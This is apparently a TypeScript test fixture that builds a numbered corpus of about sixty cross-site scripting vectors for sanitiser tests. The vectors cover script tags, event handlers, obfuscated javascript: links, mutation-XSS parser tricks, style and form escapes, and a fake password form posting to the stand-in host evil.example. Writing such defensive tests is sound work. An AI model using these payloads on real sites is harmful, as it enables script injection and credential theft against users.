// Hostile markup for the content journeys: well-known injection vectors (script elements, event
// handlers, script addresses in every spelling, parser tricks that change meaning after a
// re-parse, style and form escapes). Each one that ran would call `top.__x(n)` with its own number,
// so a hit names the vector; `STYLE_MARK` and `FORM_MARK` are what an escaped style or form leaves.

/** the colour an escaped style sheet paints the page with */
export const STYLE_MARK = 'rgb(1, 2, 3)'
/** the address an escaped form or link would send to */
export const FORM_MARK = 'https://evil.example/collect'

const vectors: Array<(n: number) => string> = [
  // style escapes: sheets, layout escapes, fetching styles
  () => `<style>body,.page{background:${STYLE_MARK}!important}</style>`,
  () => `<link rel=stylesheet href="data:text/css,body%7Bbackground:${encodeURIComponent(STYLE_MARK)}%7D">`,
  (n) => `<div style="background:url(javascript:top.__x(${n}))">背景</div>`,
  (n) => `<div style="width:expression(top.__x(${n}))">表达式</div>`,
  () => `<div data-xss="cover" style="position:fixed;inset:0;z-index:2147483647;background:rgba(0,0,0,.6)">覆盖</div>`,
  // form escapes and navigation
  () => `<form action="${FORM_MARK}" method=post><input type=password name=p><button>登录</button></form>`,
  () => `<a href="${FORM_MARK}" target=_top>点这里</a>`,
  () => `<meta http-equiv="refresh" content="0;url=${FORM_MARK}">`,
  () => `<base href="${FORM_MARK}/">`,
  // a picture with its own width: it keeps that and gains the screen-width style
  () => `<img src="/nowhere.png" style="width:10px" alt="图">`,
  // script elements
  (n) => `<script>top.__x(${n})</script>`,
  (n) => `<SCRIPT SRC=data:text/javascript,top.__x(${n})></SCRIPT>`,
  (n) => `<scr<script>ipt>top.__x(${n})</scr</script>ipt>`,
  (n) => `<script/xss>top.__x(${n})</script>`,
  (n) => `"><script>top.__x(${n})</script>`,
  (n) => `</title><script>top.__x(${n})</script>`,
  (n) => `</textarea><script>top.__x(${n})</script>`,
  // event handlers
  (n) => `<img src=x onerror=top.__x(${n})>`,
  (n) => `<IMG SRC=x ONERROR="top.__x(${n})">`,
  (n) => `<img src=x:x onerror=top&#46;__x(${n})>`,
  (n) => `<img/src=x/onerror=top.__x(${n})>`,
  (n) => `<img src="x" onerror\t=top.__x(${n})>`,
  (n) => `<body onload=top.__x(${n})>`,
  (n) => `<svg onload=top.__x(${n})>`,
  (n) => `<svg/onload=top.__x(${n})//`,
  (n) => `<input autofocus onfocus=top.__x(${n})>`,
  (n) => `<select autofocus onfocus=top.__x(${n})></select>`,
  (n) => `<textarea autofocus onfocus=top.__x(${n})></textarea>`,
  (n) => `<details open ontoggle=top.__x(${n})>`,
  (n) => `<marquee onstart=top.__x(${n})>m</marquee>`,
  (n) => `<video><source onerror=top.__x(${n})></video>`,
  (n) => `<audio src=x onerror=top.__x(${n})>`,
  (n) => `<div onmouseover=top.__x(${n}) onclick=top.__x(${n})>悬停</div>`,
  (n) => `<p style="x" onpointerenter=top.__x(${n})>p</p>`,
  (n) => `<object data=x onerror=top.__x(${n})></object>`,
  // script addresses
  (n) => `<a href="javascript:top.__x(${n})">a</a>`,
  (n) => `<a href="JaVaScRiPt:top.__x(${n})">a</a>`,
  (n) => `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;top.__x(${n})">a</a>`,
  (n) => `<a href="&#x6A;avascript:top.__x(${n})">a</a>`,
  (n) => `<a href="jav&#x09;ascript:top.__x(${n})">a</a>`,
  (n) => `<a href=" &#14; javascript:top.__x(${n})">a</a>`,
  () => `<a href="data:text/html;base64,PHNjcmlwdD50b3AuX194KDEpPC9zY3JpcHQ+">a</a>`,
  (n) => `<a href="vbscript:top.__x(${n})">a</a>`,
  (n) => `<iframe src="javascript:top.__x(${n})"></iframe>`,
  (n) => `<iframe srcdoc="&lt;script&gt;top.__x(${n})&lt;/script&gt;"></iframe>`,
  (n) => `<embed src="javascript:top.__x(${n})">`,
  (n) => `<form><button formaction="javascript:top.__x(${n})">提交</button></form>`,
  (n) => `<math><a xlink:href="javascript:top.__x(${n})">m</a></math>`,
  (n) => `<svg><a xlink:href="javascript:top.__x(${n})"><text y=20>s</text></a></svg>`,
  (n) => `<svg><animate attributeName=href values=javascript:top.__x(${n}) /><a><text y=20>s</text></a></svg>`,
  (n) => `<isindex type=image src=1 onerror=top.__x(${n})>`,
  // mutation classics: markup that means something else once parsed again
  (n) => `<noscript><p title="</noscript><img src=x onerror=top.__x(${n})>"></noscript>`,
  (n) => `<math><mtext><table><mglyph><style><img src=x onerror=top.__x(${n})>`,
  (n) => `<svg></p><style><a id="</style><img src=1 onerror=top.__x(${n})>">`,
  (n) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=top.__x(${n}) src=1>">`,
  (n) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=top.__x(${n})>`,
  (n) => `<svg><style><img src=x onerror=top.__x(${n})></style></svg>`,
  (n) => `<listing>&lt;img src=x onerror=top.__x(${n})&gt;</listing>`,
  (n) => `<xmp><img src=x onerror=top.__x(${n})></xmp>`,
  (n) => `<template><img src=x onerror=top.__x(${n})></template>`,
  (n) => `<!--><img src=x onerror=top.__x(${n})>-->`,
  (n) => `<![CDATA[<img src=x onerror=top.__x(${n})>]]>`,
  (n) => `<a title="a&#x22; onmouseover=top.__x(${n}) x=">t</a>`,
]

/** the corpus, each vector with its own number */
export const XSS_CORPUS: string[] = vectors.map((v, i) => v(i + 1))
